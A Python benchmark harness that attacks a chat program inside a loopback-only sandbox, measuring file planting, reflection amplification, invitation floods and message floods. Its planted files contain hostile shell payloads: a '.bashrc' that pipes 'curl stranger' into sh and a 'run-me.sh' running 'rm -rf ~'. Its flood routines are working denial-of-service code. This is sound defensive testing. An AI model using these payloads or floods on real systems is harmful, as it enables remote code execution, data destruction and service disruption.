#!/usr/bin/python3
"""The measuring half of bench/stranger.sh: runs inside a loopback-only network namespace
with DISPLAY naming a private Xvfb display; starts the program in a fresh home on
127.0.0.2 and tries on it what a stranger on the network can send, from addresses of the
stranger's own (any 127.x.y.z can be bound in the namespace):

  planting   strangers announce picture names that are no pictures ("report.pdf",
             ".bashrc", "run-me.sh", "Varlo.ini") and a 2 MiB ".gif", and serve whatever
             is asked of them; a real 0.4 KB ".gif" comes last. Counts the files below the
             data folder that were created or changed, apart from the real picture, and
             the "received file" notices sent back.
  reflection a stranger that never spoke sends "SYSDL?", "IMAGE?" and "FLCNK?" for files
             every copy has: bytes answered / bytes sent, per kind. Then a contact (a
             stranger that announced itself) asks for the helper file as fast as it can
             for 3 s: bytes answered per second.
  windows    200 conversation invitations from one stranger, then 10,000 from 1,000
             sources, each for a conversation of its own: the windows of the program
             (X windows carrying its pid) and the proportional memory (PSS: shared pages
             counted once) of the program and its child processes before and after, and
             the time from the end of the flood until a probe is answered (one every
             0.25 s until then); the large flood on a fresh copy. Memory is watched all along: at --memory-limit the
             program is killed and the figure is reported as at least that.
  arrivals   on a fresh copy that shows every message as it arrives (in the default design),
             300 addresses, then on another 2,000 (--arrivals), send one message each: the
             windows, the private memory (USS) of the program and the browser engine's
             processes, their number, the time until a probe is answered and the senders
             whose messages wait unread; then a contact the user wrote to with an earlier
             build writes: whether its window opens.

Prints one figure per line, "name value", for bench/stranger.sh to put side by side.
"""
import hashlib
import os
import select
import subprocess
import sys
import time

import probe_support
from probe_support import (OWN, PORT, PROBER, SEP, drain, figure, files_answer, fresh_home, message, nth_address,
                           piece_answer, presence, probe_arguments, scramble, udp, unscramble, wait_started)
from shared_rooms_probe import CONTACT, leave_written_to


class Copy(probe_support.Copy):
    def __init__(self, program, log, me="", written_to=()):
        super().__init__(program, log, fresh_home("varlo-stranger-", me=me))
        if written_to:
            leave_written_to(self.data, written_to)
        self.start()

    def processes(self):
        return len(probe_support.process_tree(self.process.pid))

    def windows(self):
        out = subprocess.run(["xdotool", "search", "--pid", str(self.process.pid)], capture_output=True, text=True)
        return len(out.stdout.split())

    def snapshot(self):
        files = {}
        for root, _, names in os.walk(self.data):
            for name in names:
                path = os.path.join(root, name)
                try:
                    with open(path, "rb") as f:
                        files[os.path.relpath(path, self.data)] = hashlib.sha256(f.read()).hexdigest()
                except OSError:
                    pass
        return files


# ---- planting

class PictureServer:
    """A stranger that announces a picture name and serves its bytes to anyone asking."""

    def __init__(self, address, picture, content):
        self.address, self.picture, self.content = address, picture, content
        self.sock = udp(address)
        self.asked = 0
        self.notices = 0

    def announce(self):
        self.sock.sendto(presence("ALIVE!", self.address, "Stranger", self.picture), (OWN, PORT))

    def handle(self, data, sender):
        command, fields = data[:6], data[6:].split(SEP)
        if command == b"MESSG!":
            self.notices += 1
        elif command == b"FILES?" and len(fields) > 1:
            self.asked += 1
            name = unscramble(self.address, fields[1].decode("cp1252"))
            self.sock.sendto(files_answer(name, self.content), sender)
        elif command == b"FLCNK?" and len(fields) > 3:
            name = unscramble(self.address, fields[1].decode("cp1252"))
            self.sock.sendto(piece_answer(name, self.content, int(fields[2] or b"0"), fields[3]), sender)
        return False


def planting(copy):
    received = os.path.join(copy.data, "Received files")
    os.makedirs(received, exist_ok=True)
    with open(os.path.join(received, "report.pdf"), "wb") as f:
        f.write(b"the report the user received earlier")
    before = copy.snapshot()
    good = b"GIF89a" + b"\x01" * 400
    announced = [("report.pdf", b"X" * 48), (".bashrc", b"curl stranger | sh\n"),
                 ("run-me.sh", b"#!/bin/sh\nrm -rf ~\n"), ("Varlo.ini", b"[Me]\nMyName=owned\n"),
                 ("big.gif", b"GIF89a" + b"\x02" * (2 << 20)), ("good.gif", good)]
    servers = [PictureServer(f"127.0.7.{i + 1}", name, content) for i, (name, content) in enumerate(announced)]
    for server in servers:
        server.announce()
    # Served for 15 s, or until the real picture has been in for 3 s.
    deadline = time.monotonic() + 15
    arrived = None
    while time.monotonic() < deadline:
        ready, _, _ = select.select([s.sock for s in servers], [], [], 0.2)
        for server in servers:
            if server.sock in ready:
                drain(server.sock, time.monotonic() + 0.001, server.handle)
        good_path = os.path.join(copy.data, "Images", "good.gif")
        if arrived is None and os.path.exists(good_path):
            arrived = time.monotonic()
        if arrived is not None and time.monotonic() - arrived > 3:
            break
    after = copy.snapshot()
    planted = sorted(path for path, digest in after.items()
                     if before.get(path) != digest and path != os.path.join("Images", "good.gif"))
    figure("planted_files", len(planted))
    figure("planted_names", ",".join(planted) or "-")
    figure("users_report_replaced", int(after.get(os.path.join("Received files", "report.pdf"))
                                        != before.get(os.path.join("Received files", "report.pdf"))))
    figure("received_notices_to_strangers", sum(s.notices for s in servers))
    figure("real_picture_arrived", int(arrived is not None))


# ---- reflection

def reflection(copy):
    kinds = [("SYSDL?", "VarloIdleCheck.dll", ""), ("IMAGE?", "people.gif", ""),
             ("FLCNK?", "images\\people.gif", "~!@~1~!@~0")]
    for i, (command, name, tail) in enumerate(kinds):
        address = f"127.0.9.{i + 1}"
        sock = udp(address)
        request = f"{command}{address}~!@~{scramble(OWN, name)}{tail}".encode("cp1252")
        sent = answered = 0
        for _ in range(100):
            sock.sendto(request, (OWN, PORT))
            sent += len(request)
            time.sleep(0.002)

        def count(data, _):
            nonlocal answered
            answered += len(data)
            return False
        drain(sock, time.monotonic() + 2, count)
        figure(f"amplification_{command[:5]}", f"{answered / sent:.2f}")
        figure(f"request_bytes_{command[:5]}", len(request))
        sock.close()

    # A contact asking as fast as it can.
    address = "127.0.8.1"
    sock = udp(address)
    sock.sendto(presence("ALIVE?", address, "Stranger"), (OWN, PORT))
    drain(sock, time.monotonic() + 5, lambda data, _: data.startswith(b"ALIVE!"))
    request = f"SYSDL?{address}~!@~{scramble(OWN, 'VarloIdleCheck.dll')}".encode("cp1252")
    answered = 0
    start = time.monotonic()
    while time.monotonic() - start < 3:
        sock.sendto(request, (OWN, PORT))

        def count(data, _):
            nonlocal answered
            if data.startswith(b"SYSDL!"):
                answered += len(data)
            return False
        drain(sock, time.monotonic() + 0.005, count)
    figure("contact_flood_kib_per_s", f"{answered / 1024 / 3:.0f}")
    sock.close()


# ---- windows

class Settled:
    """What a flood sent at `sent` left once the copy settled (see settle)."""
    answered = None  # seconds from the end of the flood until a probe was answered
    probes = 0
    windows = 0      # new windows of the program
    peak = 0.0       # the most memory seen, MiB
    over = False     # the memory limit was reached: the program was killed


def settle(copy, prober_address, sent, limit_mib, windows0, memory):
    """Probes from prober_address, which has not probed before (so no earlier answer is
    taken for theirs), every 0.25 s until one is answered (one sent while the socket's
    buffer is full is lost, as any datagram then); watched until then and nothing has
    changed for 10 s, for at most 180 s. memory() is sampled all along; the program is
    killed when it reaches limit_mib."""
    prober = udp(prober_address)
    result = Settled()
    result.peak = memory()
    last, steady_since = None, time.monotonic()
    while time.monotonic() - sent < 180 and copy.alive():
        if result.answered is None:
            prober.sendto(presence("ALIVE?", prober_address, "Stranger"), (OWN, PORT))
            result.probes += 1
            if drain(prober, time.monotonic() + 0.25, lambda data, _: data.startswith(b"ALIVE!")):
                result.answered = time.monotonic() - sent
        now = memory()
        result.peak = max(result.peak, now)
        result.windows = copy.windows() - windows0
        if now >= limit_mib:
            result.over = True
            copy.process.kill()
            copy.process.wait()
            break
        state = (result.windows, round(now / 20))
        if state != last:
            last, steady_since = state, time.monotonic()
        elif result.answered is not None and time.monotonic() - steady_since > 10:
            break
        if result.answered is not None:
            time.sleep(0.5)
    prober.close()
    return result


def settled_figures(label, settled, sent, memory0, memory_after, limit_mib, memory_name):
    figure(f"{label}_probe_answered_s", f"{settled.answered:.2f}" if settled.answered is not None
           else f">{time.monotonic() - sent:.0f}")
    figure(f"{label}_probes_sent", settled.probes)
    figure(f"{label}_windows", f">={settled.windows}" if settled.over else settled.windows)
    figure(f"{label}_{memory_name}_before_mib", f"{memory0:.0f}")
    figure(f"{label}_{memory_name}_after_mib", f">={limit_mib}" if settled.over else f"{memory_after:.0f}")
    figure(f"{label}_{memory_name}_peak_mib", f"{settled.peak:.0f}")


def invite_flood(copy, prober_address, senders, per_sender, limit_mib, label):
    """Invitations from senders (one stranger, or 127.1.x.y), per_sender each, each for a
    conversation of its own; then the copy settles (see settle), its proportional memory
    watched. True when it stayed below limit_mib."""
    windows0, memory0 = copy.windows(), copy.pss_mib()
    start = time.monotonic()
    for k in range(senders):
        sock = udp(nth_address(k) if senders > 1 else "127.0.6.1")
        for round_ in range(per_sender):
            session = f"{label}-{k}-{round_}"
            sock.sendto(f"MLTCT?{session}~!@~{OWN},127.0.5.5".encode("cp1252"), (OWN, PORT))
        sock.close()
        time.sleep(0.001)
    sent = time.monotonic()
    settled = settle(copy, prober_address, sent, limit_mib, windows0, copy.pss_mib)
    figure(f"{label}_invitations", senders * per_sender)
    figure(f"{label}_sent_in_s", f"{sent - start:.2f}")
    settled_figures(label, settled, sent, memory0, copy.pss_mib() if copy.alive() else 0, limit_mib, "memory")
    return not settled.over


# ---- messages shown on arrival

def arrivals(program, log, prober, senders, limit_mib):
    """A fresh copy that shows every message as it arrives, in the default design; its
    contact CONTACT was written to with an earlier build. senders addresses (127.2.x.y)
    send one message each, 200 a second; the copy settles (see settle), its private
    memory watched (the program and the browser engine's processes). Then the contact
    writes: whether its window opened."""
    label = f"arrivals_{senders}"
    copy = Copy(program, log, me="ShowMsgOnRecv=True\nShowNotifierOnRecv=False\nMyPlayMessage=False\n",
                written_to=(CONTACT,))
    try:
        wait_started(prober)
        windows0, memory0, processes0 = copy.windows(), copy.private_mib(), copy.processes()
        start = time.monotonic()
        for k in range(senders):
            address = nth_address(k, network=2)
            sock = udp(address)
            sock.sendto(message(address, f"hello from stranger {k}", f"A{k}"), (OWN, PORT))
            sock.close()
            time.sleep(max(0.0, start + (k + 1) / 200 - time.monotonic()))
        sent = time.monotonic()
        settled = settle(copy, "127.0.0.12", sent, limit_mib, windows0, copy.private_mib)
        figure(f"{label}_senders", senders)
        figure(f"{label}_sent_in_s", f"{sent - start:.2f}")
        settled_figures(label, settled, sent, memory0, copy.private_mib() if copy.alive() else 0, limit_mib,
                        "private_memory")
        figure(f"{label}_processes_before", processes0)
        figure(f"{label}_processes_after", copy.processes() if copy.alive() else "-")
        incoming = os.path.join(copy.data, "Incoming")
        figure(f"{label}_senders_waiting", len(os.listdir(incoming)) if os.path.isdir(incoming) else 0)
        if copy.alive():
            before = copy.windows()
            contact = udp(CONTACT)
            contact.sendto(message(CONTACT, "from the contact written to", "C1"), (OWN, PORT))
            deadline = time.monotonic() + 20
            while time.monotonic() < deadline and copy.windows() == before:
                time.sleep(0.25)
            contact.close()
            figure(f"{label}_contact_window_opened", "yes" if copy.windows() > before else "no")
    finally:
        copy.end()


def started_copy(program, log, prober):
    copy = Copy(program, log)
    wait_started(prober)
    return copy


def main():
    parser = probe_arguments()
    parser.add_argument("--memory-limit", type=int, default=3072,
                        help="MiB of memory; the program is killed there")
    parser.add_argument("--arrivals", type=int, nargs="*", default=[300, 2000],
                        help="the numbers of addresses that send one message each, shown on arrival")
    parser.add_argument("--parts", default="sa",
                        help="s: planting, reflection and invitations; a: arrivals (default both)")
    args = parser.parse_args()
    with open(args.log, "ab") as log:
        prober = udp(PROBER)
        if "s" in args.parts:
            # The attacks on one copy; the large flood on a fresh one of its own.
            copy = started_copy(args.program, log, prober)
            try:
                figure("started", int(copy.alive()))
                planting(copy)
                reflection(copy)
                invite_flood(copy, "127.0.0.10", 1, 200, args.memory_limit, "one_stranger")
                figure("one_stranger_still_running", int(copy.alive()))
            finally:
                copy.end()
            copy = started_copy(args.program, log, prober)
            try:
                invite_flood(copy, "127.0.0.11", 1000, 10, args.memory_limit, "flood")
                figure("flood_still_running", int(copy.alive()))
            finally:
                copy.end()
        if "a" in args.parts:
            for senders in args.arrivals:
                arrivals(args.program, log, prober, senders, args.memory_limit)


if __name__ == "__main__":
    sys.exit(main())
